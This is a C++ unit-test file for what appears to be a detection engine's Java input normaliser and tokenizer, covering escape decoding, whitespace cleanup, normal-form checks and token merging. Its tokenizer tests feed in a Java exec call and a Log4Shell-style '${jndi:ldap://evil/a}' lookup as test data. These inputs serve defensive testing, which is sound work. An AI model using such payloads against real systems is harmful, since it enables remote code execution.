/*
 * Pins down how Java text is decoded and cleaned, when a text counts as already normal, and how
 * the result is cut into tokens and merged. The normaliser and the normal-form check are tied
 * together: a listed text that isJavaNormalForm accepts must come back unchanged from
 * normalizeJavaInput. The check is also compared with a slow, plain definition over random texts.
 * Token tests compare values first, and types where the value alone would not tell.
 */
#include "internal/engine/java/java_normalize.h"

#include <gtest/gtest.h>

namespace quarn::engine {
namespace {

TEST(JavaNormalize, DecodingSteps) {
  struct Case {
    // Both are std::string, so a row can carry an embedded NUL by giving its length, as the
    // 11-byte row does.
    std::string in, want;
  } cases[] = {
      {"%2541", "A"},                  // twice encoded: two rounds
      {"%252541", "A"},                // three rounds
      {"%25252541", "%41"},            // a fourth layer survives the three rounds
      {"a+b%zz%4", "a+b%zz%4"},        // "+" and broken escapes stay
      {"\\u0041\\U0041\\u+041", "AAA"},
      {"x\\u004", "x\\u004"},          // too short
      {"\\uu0041", "\\uu0041"},        // only one "u"
      {"a\\u0000b", "ab"},             // escaped NUL disappears
      {"a\\u00A0b", "a b"},            // NBSP is white space
      {"\\101", "A"},
      {"\\1z", "\\1z"},
      {"\\5", "\\5"},
      {"\\x41\\X41", "A\\X41"},
      {"\\xff", "\xC3\xBF"},
      {"%00a%00", "a"},
      {" \t a \n\n b\t", "a b"},
      // Every step in one text; non-ASCII white space and an invalid byte.
      {std::string("%41\\u0042\0c", 11), "ABc"},
      {" caf\xC3\xA9\xC2\xA0 x\xE2\x80\x83", "caf\xC3\xA9 x"},
      {"a\xFF  b", "a\xFF b"},
      // Runs of kept bytes against white space and other code points.
      {"ab\ncd", "ab cd"},
      {"\nab\r\ncd\n", "ab cd"},
      {"ab\xC2\xA0\ncd\xC3\xA9ef gh", "ab cd\xC3\xA9ef gh"},
      {"\x7F\x01x\x0B\x0Cy", "\x7F\x01x y"},
      {"\t", ""},
  };
  for (const auto& c : cases) EXPECT_EQ(normalizeJavaInput(c.in), c.want) << c.in;
}

// The rule runs one way only: "a+b%zz%4" also comes back unchanged from the normaliser, yet its
// "%" keeps it from being normal form.
TEST(JavaNormalize, NormalFormIsLeftAsItIs) {
  struct Case {
    const char* in;
    bool normal;
  } cases[] = {
      {"blue running shoes", true}, {"/p?q=a b&sort=x", true}, {"a", true},          {"", false},
      {" a", false},                {"a ", false},               {"a  b", false},      {"a\tb", false},
      {"a\nb", false},              {"a%41", false},             {"a\\u0041", false},  {"caf\xC3\xA9", false},
      {"a b c", true},              {"a b  c", false},           {"a\x7F", true},      {"a\x0B" "b", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.in);
    EXPECT_EQ(isJavaNormalForm(c.in), c.normal);
    if (c.normal) {
      EXPECT_EQ(normalizeJavaInput(c.in), c.in);
    }
  }
  // The length is given because a C string in the table above would end at the NUL.
  EXPECT_FALSE(isJavaNormalForm(std::string_view("a\0b", 3)));
  // Far into a long text, at and across the edges of the blocks it is read in.
  const std::string plain(200, 'x');
  EXPECT_TRUE(isJavaNormalForm(plain));
  // With a pair of spaces, 63 and 127 put one space on each side of a multiple of 64. The last
  // position, 197, leaves an "x" at 199, so the text never ends in a space.
  for (size_t at : {1, 63, 64, 127, 128, 197}) {
    SCOPED_TRACE(at);
    std::string t = plain;
    t[at] = '%';
    EXPECT_FALSE(isJavaNormalForm(t));
    t = plain;
    t[at] = t[at + 1] = ' ';
    EXPECT_FALSE(isJavaNormalForm(t));
    t = plain;
    t[at] = ' ';
    EXPECT_TRUE(isJavaNormalForm(t));
  }
  // Random texts of the bytes that decide, against the plain definition.
  auto definition = [](std::string_view s) {
    // The empty test must come first, since front() and back() need at least one byte.
    if (s.empty() || s.front() == ' ' || s.back() == ' ') return false;
    // As unsigned char, bytes from 0x80 up compare as large values even where plain char is
    // signed.
    for (unsigned char c : s)
      if (c == '%' || c == '\\' || c == 0 || c >= 0x80 || (c >= '\t' && c <= '\r')) return false;
    return s.find("  ") == std::string_view::npos;
  };
  // Repeated entries make "x" and the space more likely. 0x08 and 0x0E lie just outside the
  // tab-to-CR range, and 0x7F just below the refused high bytes.
  const char bytes[] = {'x', 'x', 'x', ' ', ' ', '%', '\\', '\0', '\t', '\n', '\v', '\f', '\r', '\x08', '\x0E', '\x7F', '\x80', '\xFF'};
  // A fixed seed gives the same 20000 texts on each run, so a failure can be repeated.
  uint64_t seed = 42;
  for (int round = 0; round < 20000; ++round) {
    seed = seed * 6364136223846793005u + 1442695040888963407u;
    // The top six bits give 0 to 63, so lengths run from 1 to 64 and the modulo below never
    // divides by zero.
    std::string t(static_cast<size_t>(seed >> 58) + 1, 'x');
    // Mostly plain bytes, a few others anywhere.
    for (int k = static_cast<int>((seed >> 40) % 3); k > 0; --k) {
      seed = seed * 6364136223846793005u + 1442695040888963407u;
      t[static_cast<size_t>(seed >> 33) % t.size()] = bytes[(seed >> 20) % sizeof(bytes)];
    }
    EXPECT_EQ(isJavaNormalForm(t), definition(t)) << t;
  }
}

std::vector<std::string> values(const std::vector<javaToken>& t) {
  std::vector<std::string> v;
  for (const auto& x : t) v.push_back(x.Value);
  return v;
}

TEST(JavaTokenizer, TokensAndLiterals) {
  auto t = tokenizeJava(R"(Runtime.getRuntime().exec("id"))");
  // The last value is empty because the end token closes the list.
  EXPECT_EQ(values(t), (std::vector<std::string>{"Runtime", ".", "getRuntime", "(", ")", ".", "exec", "(", "\"id\"",
                                                 ")", ""}));
  EXPECT_EQ(t.back().Type, javaTokEnd);

  auto j = tokenizeJava("${jndi:ldap://evil/a}");
  // Nothing after the second ":" becomes a token, because "//" opens a line comment.
  EXPECT_EQ(values(j), (std::vector<std::string>{"${", "jndi", ":", "ldap", ":", ""}));
  EXPECT_EQ(j[0].Type, javaTokExprOpen);

  auto eq = tokenizeJava("a==b c=d");
  EXPECT_EQ(values(eq), (std::vector<std::string>{"a", "==", "b", "c", "=", "d", ""}));

  auto nums = tokenizeJava("0x1FL 1e5d 1.5f 1_000 -1 1.2.3");
  // The sign is a token of its own, while "1.2.3" stays one token although it is no valid number.
  EXPECT_EQ(values(nums), (std::vector<std::string>{"0x1FL", "1e5d", "1.5f", "1_000", "-", "1", "1.2.3", ""}));
  EXPECT_EQ(nums[4].Type, javaTokMinus);

  auto str = tokenizeJava(R"("a\"b" 'open)");
  EXPECT_EQ(values(str), (std::vector<std::string>{R"("a\"b")", "'open", ""}));

  auto misc = tokenizeJava("$x $ # % `tick` /*c*/ \xC3\xA9");
  EXPECT_EQ(misc[0].Type, javaTokIdent);
  EXPECT_EQ(misc[1].Type, javaTokIdent);
  EXPECT_EQ(misc[2].Type, javaTokHash);
  EXPECT_EQ(misc[3].Type, javaTokPercent);
  EXPECT_EQ(misc[4].Value, "`tick`");
  EXPECT_EQ(misc[5].Value, "\xC3\x83");  // byte 0xC3 as U+00C3
  EXPECT_EQ(misc[6].Value, "\xC2\xA9");

  std::string many;
  for (int i = 0; i < 600; ++i) many += "; ";
  auto capped = tokenizeJava(many);
  // 512 tokens are kept and the end token comes on top of them.
  EXPECT_EQ(capped.size(), 513u);
  EXPECT_EQ(capped.back().Type, javaTokEnd);
}

TEST(JavaTokenizer, MergeAdjacentIdentifiers) {
  auto m = javaMergeAdjacentIdents(tokenizeJava("new Foo( Run/**/time"));
  // Neither the space nor the empty comment leaves a token, so the identifiers on each side become
  // neighbours; "(" keeps the two runs apart.
  EXPECT_EQ(values(m), (std::vector<std::string>{"newFoo", "(", "Runtime", ""}));
  auto one = javaMergeAdjacentIdents({{javaTokEnd, ""}});
  EXPECT_EQ(one.size(), 1u);
}

}  // namespace
}  // namespace quarn::engine
